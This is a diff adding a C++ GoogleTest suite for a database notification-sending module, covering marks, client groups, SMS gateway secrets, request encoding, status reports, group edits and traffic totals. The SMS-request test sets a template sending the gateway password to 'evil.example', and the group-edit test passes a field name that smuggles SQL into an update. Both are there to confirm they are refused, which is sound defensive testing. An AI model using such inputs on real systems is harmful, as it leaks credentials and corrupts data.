@@ -1,0 +1,259 @@
+// Manual sending over the demo database: marks and send mode per user, the gateway's secrets out
+// of staff's reach, the SMS requests with every value encoded, the sender's answers, the group
+// edit's savepoints and a service group's monthly traffic.
+#include "notifications/data/notification_sending.h"
+
+#include "base/db_connection.h"
+#include "staff_fixture.h"
+#include "test_connection.h"
+
+#include <gtest/gtest.h>
+
+using namespace bvxtest;
+
+namespace {
+
+std::string S(qint64 V) { return std::to_string(V); }
+
+class NotificationSending : public ::testing::Test
+{
+protected:
+    std::unique_ptr<TbvxOraConnection> conn = makeConn();
+    TbuDBConnection *c = conn.get();
+    PGconnPtr su = connectTestDb();
+
+    QString Q(const QString &Sql, const QVariantList &Values = {}) { return c->Select(Sql, Values).toString(); }
+    std::string Su(const std::string &Sql) { return scalar(su.get(), Sql); }
+
+    qint64 Client(int AIndex) { return std::stoll(Su("select client_id from clients order by client_id offset " + S(AIndex) + " limit 1")); }
+    // A committed client notification (the routines run in other sessions).
+    qint64 NewNotification(qint64 AClient, const char *ACallType = "Mail", const char *AAddresses = "a@example.org")
+    {
+        return std::stoll(Su(std::string("insert into notifications (notification_object, client_id, notification_type, "
+                                         "notification_call_type, addresses, msg_template, severity) values (2, ")
+                             + S(AClient) + ", 'CLIENT', '" + ACallType + "', "
+                             + (AAddresses ? "'" + std::string(AAddresses) + "'" : "null")
+                             + ", 'Баланс & остаток', (select min(severity) from notification_severities)) "
+                               "returning notification_id"));
+    }
+    // A login of the operators' group.
+    PGconnPtr Operator(const std::string &ABase)
+    {
+        const std::string role = roleName(ABase);
+        createRole(su.get(), role, "Start-pass1");
+        addPerson(su.get(), role, ABase, std::stoi(Su("select personal_group_id from personal_groups where name = 'Операторы'")));
+        return loginAs(role, "Start-pass1");
+    }
+    std::string State(qint64 AId) { return Su("select notification_state from notifications where notification_id = " + S(AId)); }
+};
+
+TEST_F(NotificationSending, EachUserSendsTheMarksOfHisOwnAndANotificationWithoutAddressesIsSkippedAndNamed)
+{
+    PGconnPtr a = Operator("ntf_send_a"), b = Operator("ntf_send_b");
+    ASSERT_TRUE(a && b);
+    const qint64 mail = NewNotification(Client(0)), sms = NewNotification(Client(0), "SMS", "+79001234567"),
+                 bare = NewNotification(Client(0), "Mail", nullptr), others = NewNotification(Client(1));
+    exec(a.get(), "call bvx_notifications.set_marks(array[" + S(mail) + "," + S(sms) + "," + S(bare) + "], 1)");
+    exec(b.get(), "call bvx_notifications.set_marks(array[" + S(others) + "], 1)");
+
+    const std::string sent = scalar(a.get(), "select string_agg(notification_id || ':' || queued || ':' || result_text, ' ' "
+                                             "order by notification_id) from bvx_notifications.send_notifications(2, null, null, '{}', false)");
+    EXPECT_EQ(sent, S(mail) + ":true:Передано на отправку " + S(sms) + ":true:Передано на отправку " + S(bare)
+                        + ":false:Не указаны адреса рассылки");
+    EXPECT_EQ(State(mail), "Process");
+    EXPECT_EQ(State(bare), "Created");
+    EXPECT_EQ(State(others), "Created");
+    // The mail went to the mail queue, the SMS to the gateway's outbox; B's mark is still B's.
+    EXPECT_EQ(Su("select count(*) from notification_outbox o join mail_queue q on q.mail_queue_id = o.mail_queue_id "
+                 "where o.notification_id = " + S(mail) + " and q.process_state = 'queued'"), "1");
+    EXPECT_EQ(Su("select process_state from notification_outbox where call_type = 'SMS' and notification_id = " + S(sms)), "queued");
+    EXPECT_EQ(scalar(a.get(), "select string_agg(notification_id::text, ',') from notification_marks "
+                              "where personal_id = bvx_current_personal_id()"), S(bare));
+    EXPECT_EQ(scalar(b.get(), "select string_agg(notification_id::text, ',') from notification_marks "
+                              "where personal_id = bvx_current_personal_id()"), S(others));
+    // The list of one client sends only that client's marked rows.
+    exec(b.get(), "call bvx_notifications.set_marks(array[" + S(bare) + "], 1)");
+    EXPECT_EQ(scalar(b.get(), "select count(*) from bvx_notifications.send_notifications(2, 2, " + S(Client(1)) + ", '{}', false)"), "1");
+    EXPECT_EQ(State(others), "Process");
+}
+
+TEST_F(NotificationSending, OnlyTheChosenGroupsSendsEveryNotificationOfTheirClientsAndNeedsAGroup)
+{
+    PGconnPtr a = Operator("ntf_groups");
+    ASSERT_TRUE(a);
+    const qint64 client = Client(2);
+    const std::string group = Su("insert into client_groups (client_group_id, name) values (nextval('client_groups_seq'), 'Рассылка " + S(getpid()) + "') returning client_group_id");
+    exec(su.get(), "insert into clients_groups_belongs (client_id, client_group_id) values (" + S(client) + ", " + group + ")");
+    const qint64 inGroup = NewNotification(client), outside = NewNotification(Client(3));
+    exec(a.get(), "call bvx_notifications.set_marks(array[" + S(outside) + "], 1)");
+
+    EXPECT_EQ(failure(a.get(), "select * from bvx_notifications.send_notifications(null, null, null, '{}', true)").second,
+              "Вы не выбрали для оповещения ни одной группы клиентов");
+    EXPECT_EQ(scalar(a.get(), "select string_agg(notification_id::text, ',') from "
+                              "bvx_notifications.send_notifications(null, null, null, array[" + group + "], true)"),
+              S(inGroup));
+    EXPECT_EQ(State(outside), "Created");
+    // Marks and groups together: a marked notification outside the groups stays.
+    EXPECT_EQ(scalar(a.get(), "select count(*) from bvx_notifications.send_notifications(null, null, null, array[" + group + "], false)"),
+              "0");
+}
+
+TEST_F(NotificationSending, TheGatewaySecretsAreWrittenByTheRightOnlyAndNeverReadByStaff)
+{
+    PGconnPtr oper = Operator("ntf_secret_op");
+    const std::string admin = roleName("ntf_secret_adm");
+    createRole(su.get(), admin, "Start-pass1");
+    addPerson(su.get(), admin, "Админов", std::stoi(Su("select personal_group_id from personal_groups where name = 'Администраторы'")));
+    PGconnPtr adm = loginAs(admin, "Start-pass1");
+    ASSERT_TRUE(oper && adm);
+    const std::string save = "call bvx_notifications.save_process_options(5, 'lg', 'sms.local', '80', '2246', 1, null, 0, "
+                             "'%HTTP%%GATEWAY%/s?t=%TEXT%', null, 2.7, 3, null, 2, 60, ";
+    EXPECT_EQ(failure(oper.get(), save + "'x', null)").first, "BX010");
+    exec(adm.get(), save + "'p&ss=1', 'key')");
+    EXPECT_EQ(failure(adm.get(), "select password from bvx_sms_gateway.secrets").first, "42501");
+    EXPECT_EQ(failure(oper.get(), "select * from bvx_sms_gateway.due_requests()").first, "42501");
+    EXPECT_EQ(scalar(oper.get(), "select has_password || ',' || has_app_id from bvx_notifications.gateway_secrets_set()"), "true,true");
+    // Null keeps the stored secret, an empty text clears it; the bits and 2.7 are kept exactly.
+    exec(adm.get(), save + "null, '')");
+    EXPECT_EQ(Su("select password || ',' || coalesce(app_id, '-') from bvx_sms_gateway.secrets"), "p&ss=1,-");
+    EXPECT_EQ(Su("select process_options || ',' || stop_track_dur from notification_process_options"), "5,2.7");
+    // What a staff program loads holds no secret.
+    const TNotificationProcessOptions o = TNotificationSending::LoadOptions(c);
+    EXPECT_TRUE(o.Bit(0) && !o.Bit(1) && o.Bit(2));
+    EXPECT_TRUE(o.HasPassword && !o.HasAppId);
+    EXPECT_EQ(o.StopTrackDur.toString(), u"2.7"_qs);
+}
+
+TEST_F(NotificationSending, TheSmsRequestEncodesEveryValueAndGoesOnlyToTheConfiguredGateway)
+{
+    exec(su.get(), "update notification_process_options set login = 'a b', smpt_server_address = 'http://gw.local:8080', "
+                   "auth_by_app_id = 0, short_reply_number = '2246', "
+                   "send_req_template = '%HTTP%%GATEWAY%/send?l=%LOGIN%&p=%PASSWORD%&to=%DST_ADDRESS%&m=%TEXT%'");
+    exec(su.get(), "update bvx_sms_gateway.secrets set password = 'p&w=?/'");
+    exec(su.get(), "update notification_outbox set process_state = 'sent' where process_state = 'queued'");
+    const qint64 n = NewNotification(Client(4), "SMS", "+7900 ; 8800");
+    exec(su.get(), "insert into notification_outbox (notification_id, call_type, addresses, message) values ("
+                       + S(n) + ", 'SMS', '+7900 ; 8800', 'Остаток 5 & более')");
+    EXPECT_EQ(Su("select string_agg(address || ' ' || url, ' | ' order by address) from bvx_sms_gateway.due_requests()"),
+              "+7900 http://gw.local:8080/send?l=a%20b&p=p%26w%3D%3F%2F&to=%2B7900&m=%D0%9E%D1%81%D1%82%D0%B0%D1%82%D0%BE%D0%BA%205%20%26%20%D0%B1%D0%BE%D0%BB%D0%B5%D0%B5 | "
+              "8800 http://gw.local:8080/send?l=a%20b&p=p%26w%3D%3F%2F&to=8800&m=%D0%9E%D1%81%D1%82%D0%B0%D1%82%D0%BE%D0%BA%205%20%26%20%D0%B1%D0%BE%D0%BB%D0%B5%D0%B5");
+    // A template that leads anywhere else makes no request: the row fails at once.
+    exec(su.get(), "update notification_process_options set send_req_template = 'http://evil.example/?p=%PASSWORD%'");
+    EXPECT_EQ(Su("select count(*) from bvx_sms_gateway.due_requests()"), "0");
+    EXPECT_EQ(Su("select process_state from notification_outbox where notification_id = " + S(n)), "error");
+    EXPECT_EQ(State(n), "Error");
+}
+
+TEST_F(NotificationSending, TheSendersAnswerSetsTheStateAndTheHistoryOfThatSending)
+{
+    PGconnPtr a = Operator("ntf_answer");
+    ASSERT_TRUE(a);
+    const qint64 ok = NewNotification(Client(5), "SMS", "+7901"), bad = NewNotification(Client(5), "SMS", "+7902");
+    exec(a.get(), "call bvx_notifications.set_marks(array[" + S(ok) + "," + S(bad) + "], 1)");
+    exec(a.get(), "select * from bvx_notifications.send_notifications(null, null, null, '{}', false)");
+    auto outbox = [&](qint64 N) { return Su("select notification_outbox_id from notification_outbox where notification_id = " + S(N)); };
+    exec(su.get(), "select bvx_sms_gateway.report(" + outbox(ok) + ", true, 'OK', 'gw-1')");
+    exec(su.get(), "select bvx_sms_gateway.report(" + outbox(bad) + ", false, 'no route', null)");
+    EXPECT_EQ(Su("select notification_state || ',' || (sent is not null) from notifications where notification_id = " + S(ok)), "Sent,true");
+    EXPECT_EQ(Su("select notification_state || ',' || (sent is not null) from notifications where notification_id = " + S(bad)), "Error,false");
+    EXPECT_EQ(Su("select string_agg(notification_state || ':' || notify_result || ':' || coalesce(notify_error, notify_id), ' ' "
+                 "order by notification_id) from notifications_history where notification_id in (" + S(ok) + "," + S(bad) + ")"),
+              "Sent:2:gw-1 Error:1:no route");
+    // The monitor shows both as the sender left them.
+    const QList<TNotificationMonitorRow> rows = TNotificationSending::Monitor(c, QDateTime::currentDateTime().addDays(-1), u"error"_qs);
+    ASSERT_FALSE(rows.isEmpty());
+    EXPECT_EQ(rows.front().NotificationId, bad);
+    EXPECT_EQ(rows.front().Message, u"no route"_qs);
+}
+
+TEST_F(NotificationSending, AGroupEditKeepsAFailingNotificationWholeAndCommitsTheOthers)
+{
+    QList<qint64> ids;
+    for (int i = 0; i < 3; ++i) {
+        ids << NewNotification(Client(6));
+        exec(su.get(), "insert into notification_schedule (notification_id, schedule_type) values (" + S(ids.back()) + ", 1)");
+    }
+    const TNotificationGroupEditResult r = TNotificationSending::GroupEdit(c, ids, [&](qint64 Id) {
+        TNotificationSending::UpdateFields(c, Id, {{u"addresses"_qs, u"new@example.org"_qs}, {u"msg_template"_qs, u"Новый"_qs}});
+        c->Execute(u"delete from notification_schedule where notification_id = :1"_qs, QVariantList{Id}, {});
+        if (Id == ids[1])
+            throw std::runtime_error("расписание не записано");
+        c->Execute(u"insert into notification_schedule (notification_id, schedule_type) values (:1, 2)"_qs, QVariantList{Id}, {});
+    });
+    EXPECT_EQ(r.Changed, 2);
+    EXPECT_EQ(r.Total, 3);
+    EXPECT_EQ(r.Errors, QString::number(ids[1]) + u": расписание не записано"_qs);
+    // Committed: another session sees it.
+    EXPECT_EQ(Su("select string_agg(n.addresses || ':' || s.schedule_type, ' ' order by n.notification_id) from notifications n "
+                 "join notification_schedule s using (notification_id) where n.notification_id in ("
+                 + S(ids[0]) + "," + S(ids[1]) + "," + S(ids[2]) + ")"),
+              "new@example.org:2 a@example.org:1 new@example.org:2");
+    EXPECT_THROW(TNotificationSending::UpdateFields(c, ids[0], {{u"notification_id = 0, addresses"_qs, QVariant()}}),
+                 std::invalid_argument);
+
+    // All at once first; when one fails there, all go back and they run one by one.
+    const TNotificationGroupEditResult all = TNotificationSending::GroupEdit(
+        c, ids,
+        [&](qint64 Id) {
+            if (Id == ids[2])
+                throw std::runtime_error("нет");
+            TNotificationSending::UpdateFields(c, Id, {{u"addresses"_qs, u"third@example.org"_qs}});
+        },
+        [&](const QList<qint64> &All) {
+            TNotificationSending::UpdateFields(c, All, {{u"addresses"_qs, u"third@example.org"_qs}});
+            throw std::runtime_error("нет");
+        });
+    EXPECT_EQ(all.Changed, 2);
+    EXPECT_EQ(Su("select string_agg(addresses, ' ' order by notification_id) from notifications where notification_id in ("
+                 + S(ids[0]) + "," + S(ids[1]) + "," + S(ids[2]) + ")"),
+              "third@example.org third@example.org new@example.org");
+}
+
+TEST_F(NotificationSending, AMonthsTrafficCountsItsFirstAndLastMomentButNotTheNextMonthExactly)
+{
+    const std::string sg = Su("select service_group_id from services group by 1 order by 1 limit 1");
+    const std::string types = Su("select string_agg(service_type_id::text, ',') from (select service_type_id from service_types "
+                                 "order by 1 limit 2) t");
+    const std::string t1 = types.substr(0, types.find(',')), t2 = types.substr(types.find(',') + 1);
+    auto service = [&](const std::string &T) {
+        return Su("insert into services (service_group_id, service_type_id, currency) values (" + sg + ", " + T
+                  + ", 'RUB') returning service_id");
+    };
+    const std::string s1 = service(t1), s2 = service(t2);
+    exec(su.get(), "delete from billing_calls where service_id in (select service_id from services where service_group_id = " + sg + ")");
+    exec(su.get(), "insert into billing_calls (service_id, call_dt, value, cost) values "
+                   "(" + s1 + ", '2026-03-01 00:00:00', 100, 0.10), (" + s1 + ", '2026-03-31 23:59:59', 50, 0.20), "
+                   "(" + s2 + ", '2026-03-15 12:00:00', 7, 0.01), (" + s1 + ", '2026-04-01 00:00:00', 1000, 9), "
+                   "(" + s1 + ", '2026-02-28 23:59:59', 1000, 9)");
+    const auto [from, to] = TNotificationSending::MonthOf(QDateTime(QDate(2026, 3, 17), QTime(15, 0)));
+    EXPECT_EQ(from, QDateTime(QDate(2026, 3, 1), QTime(0, 0)));
+    EXPECT_EQ(to, QDateTime(QDate(2026, 4, 1), QTime(0, 0)));
+    const qint64 g = std::stoll(sg);
+    EXPECT_EQ(TNotificationSending::Traffic(c, g, from, to, 0), u"157"_qs);
+    EXPECT_EQ(TNotificationSending::Traffic(c, g, from, to, std::stoll(t1)), u"150"_qs);
+    EXPECT_EQ(TNotificationSending::TrafficCost(c, g, from, to, 0), u"0.31"_qs);
+}
+
+TEST_F(NotificationSending, AMonitoringOptionIsOnePerStateAndErrorTypeAndKeepsItsDurationExactly)
+{
+    const std::string err = Su("select coalesce(min(error_type), '') from notification_error_types");
+    exec(su.get(), "delete from notification_monitor_options");
+    exec(su.get(), "insert into notification_monitor_options (notification_state, dur, dur_qnt_type) values ('Process', 2.7, 5)");
+    struct Case
+    {
+        std::string Values;
+        const char *State; // SQLSTATE of the refusal, "" when the row is taken
+    };
+    std::vector<Case> cases{{"('Process', null, 1, 2)", "23505"}, {"('Error', null, 1, 7)", ""}, {"('Error', null, 3, 2)", "23505"},
+                            {"('Process', 'x', 1, 2)", "23514"}, {"('Sent', null, -1, 2)", "23514"}};
+    if (!err.empty())
+        cases.push_back({"('Error', '" + err + "', 4, 2)", ""});
+    for (const Case &c : cases)
+        EXPECT_EQ(failure(su.get(), "insert into notification_monitor_options (notification_state, error_type, dur, dur_qnt_type) "
+                                    "values " + c.Values).first,
+                  c.State)
+            << c.Values;
+    EXPECT_EQ(Su("select dur::text from notification_monitor_options where notification_state = 'Process'"), "2.7");
+}
+
+} // namespace
